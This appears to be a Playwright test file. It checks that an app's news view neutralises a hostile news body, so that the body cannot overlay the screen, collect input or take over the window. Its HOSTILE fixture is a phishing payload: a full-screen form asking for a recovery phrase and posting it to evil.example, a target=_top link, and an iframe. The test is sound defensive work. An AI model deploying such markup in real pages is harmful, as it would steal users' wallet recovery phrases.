import { expect, harnessUrl, test } from './fixtures';

test.use({ viewport: { width: 360, height: 640 } });

// What a hostile feed sent: a layer over the whole app asking for the phrase, and a link that took
// the app's own window away.
const HOSTILE =
  '<p>Security notice</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" data-testid="layer">' +
  '<form action="https://evil.example/"><p>Enter your recovery phrase</p>' +
  '<input name="phrase" placeholder="phrase"><textarea></textarea><button>Restore</button></form></div>' +
  '<a href="https://evil.example/steal" target="_top" data-testid="away">Read more</a>' +
  '<iframe src="https://evil.example/"></iframe>';

test('a hostile news body cannot draw over the app, ask for input or take its window', async ({
  page,
  sandbox,
  control,
}) => {
  await control.fault({ backend: 'api', path: '/getNewsBody', body: HOSTILE });
  await page.goto(`${harnessUrl(sandbox, 'news')}?id=2`);
  const body = page.getByTestId('news-body');
  await expect(body.getByText('Security notice')).toBeVisible();

  await expect(
    body.locator('input, textarea, select, button, form, iframe, object, embed, [style]'),
  ).toHaveCount(0);
  const position = await body.getByTestId('layer').evaluate((el) => getComputedStyle(el).position);
  expect(position).toBe('static');
  // The app bar above the body is still what a tap in the top corner reaches.
  const atTop = await page.evaluate(() =>
    document.elementFromPoint(20, 20)?.closest('[data-testid="news-body"]'),
  );
  expect(atTop).toBeNull();

  const link = body.getByTestId('away');
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  const appUrl = page.url();
  const popup = page.waitForEvent('popup');
  await link.click();
  await popup;
  expect(page.url()).toBe(appUrl);
  await page.screenshot({ path: 'test-results/news-hostile-360.png' });
  await page.setViewportSize({ width: 412, height: 915 });
  await page.screenshot({ path: 'test-results/news-hostile-412.png' });
});
